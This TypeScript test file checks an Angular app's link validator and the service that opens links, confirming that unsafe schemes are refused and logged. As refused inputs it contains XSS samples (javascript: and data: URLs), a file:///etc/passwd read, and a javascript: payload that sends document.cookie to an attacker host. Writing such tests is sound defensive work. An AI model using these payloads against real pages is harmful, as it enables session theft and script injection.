/*
 * Tests the address check by itself and then the service that acts on its result. The tables for
 * checkWebAddress cover what is opened and in which normalised form, what is refused with its
 * scheme, and what is no address at all. The WebPages tests replace window.open and console.log
 * with recorders, so they can compare exactly what would be opened and what is logged.
 */
import { TestBed } from '@angular/core/testing';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { checkWebAddress, WebPages } from './web-pages';

describe('checkWebAddress', () => {
  // The second column is the parsed URL's href: scheme and host become lower case and the space in
  // '/a b' becomes %20, while the plus and the @ in a query stay as written.
  it.each([
    ['https://sorvani.example/privacy', 'https://sorvani.example/privacy'],
    ['HTTPS://Sorvani.Example/a b?q=1#x', 'https://sorvani.example/a%20b?q=1#x'],
    ['https://linking.example/linkedin/?e=a+b@x.example&ml=abc', 'https://linking.example/linkedin/?e=a+b@x.example&ml=abc'],
    ['http://localhost:8100/privacy', 'http://localhost:8100/privacy'],
    ['http://127.0.0.1:4000/x', 'http://127.0.0.1:4000/x'],
    ['http://[::1]:4000/x', 'http://[::1]:4000/x'],
    // Controls and spaces around and inside the scheme are dropped by the parser; the normalised form is opened.
    ['  https://sorvani.example/\n', 'https://sorvani.example/'],
  ])('opens %j as %j', (address, href) => {
    expect(checkWebAddress(address)).toEqual({ open: true, href });
  });

  // The parser drops the tab inside 'java\tscript' and lowers the case, so the scheme is read as
  // 'javascript:'. No app origin is passed here, so plain http rests on the local host names
  // alone, and these are compared whole: a longer host that only begins with 'localhost' is
  // refused.
  it.each([
    ['javascript:alert(1)', 'javascript:'],
    ['JaVaScRiPt:alert(1)', 'javascript:'],
    ['java\tscript:alert(1)', 'javascript:'],
    [' javascript:alert(1)', 'javascript:'],
    ['data:text/html,<script>alert(1)</script>', 'data:'],
    ['file:///etc/passwd', 'file:'],
    ['sorvani://open', 'sorvani:'],
    ['intent://x#Intent;scheme=http;end', 'intent:'],
    ['ftp://files.example/x', 'ftp:'],
    ['blob:https://sorvani.example/1', 'blob:'],
    ['http://sorvani.example/privacy', 'http:'],
    ['http://localhost.attacker.example/', 'http:'],
    ['http://127.0.0.1.attacker.example/', 'http:'],
    ['http://10.0.0.1/', 'http:'],
  ])('refuses %j, naming %s', (address, scheme) => {
    expect(checkWebAddress(address)).toEqual({ open: false, scheme });
  });

  // An origin is scheme, host and port together, so port 8101 or an https app origin is enough to
  // refuse. The text 'null' is what a page with an opaque origin reports; no http address has that
  // origin.
  it.each([
    ['http://192.168.1.20:8100/privacy', 'http://192.168.1.20:8100', true],
    ['http://192.168.1.20:8100/linkedin/?e=a', 'http://192.168.1.20:8100', true],
    ['http://192.168.1.20:8101/privacy', 'http://192.168.1.20:8100', false],
    ['http://192.168.1.20:8100/privacy', 'https://192.168.1.20:8100', false],
    ['http://192.168.1.20/privacy', 'null', false],
  ])('opens %s over plain http from the app origin %s: %s', (address, appOrigin, open) => {
    expect(checkWebAddress(address, appOrigin).open).toBe(open);
  });

  // Relative texts have no base to resolve against, so the URL constructor throws; undefined, null
  // and 42 are turned away before parsing.
  it.each([[''], ['   '], ['/privacy'], ['//attacker.example/x'], ['sorvani.example/privacy'], ['https://'], [undefined], [null], [42]])(
    'refuses %j as not an address',
    (address) => {
      expect(checkWebAddress(address)).toEqual({ open: false, scheme: null });
    },
  );
});

describe('WebPages in a desktop browser', () => {
  let opened: unknown[][];
  let logged: string[];

  beforeEach(() => {
    opened = [];
    logged = [];
    // Recording instead of opening: a window opened with noopener cannot be looked at from here.
    vi.spyOn(window, 'open').mockImplementation((...args: unknown[]) => {
      opened.push(args);
      // A real window.open called with noopener returns null as well.
      return null;
    });
    vi.spyOn(console, 'log').mockImplementation((...args: unknown[]) => {
      logged.push(args.map(String).join(' '));
    });
  });

  afterEach(() => vi.restoreAllMocks());

  it.each(['openInApp', 'openExternal'] as const)('%s opens a checked address in a new window that cannot reach back', (how) => {
    TestBed.inject(WebPages)[how](' https://sorvani.example/privacy');
    // The leading space is gone, which shows that the normalised href is opened and not the text
    // passed in.
    expect(opened).toEqual([['https://sorvani.example/privacy', '_blank', 'noopener']]);
    expect(logged).toEqual([]);
  });

  it.each(['openInApp', 'openExternal'] as const)('%s refuses other schemes and logs the scheme only', (how) => {
    const pages = TestBed.inject(WebPages);
    pages[how]('javascript:fetch("https://attacker.example/?c="+document.cookie)');
    pages[how]('data:text/html,secret-link-code');
    // Without a scheme there is nothing to name, so the log falls back to a fixed wording that
    // repeats none of the input.
    pages[how]('not an address ml=secret-link-code');
    expect(opened).toEqual([]);
    expect(logged).toEqual([
      'Refused to open javascript: address',
      'Refused to open data: address',
      'Refused to open a malformed address',
    ]);
  });
});
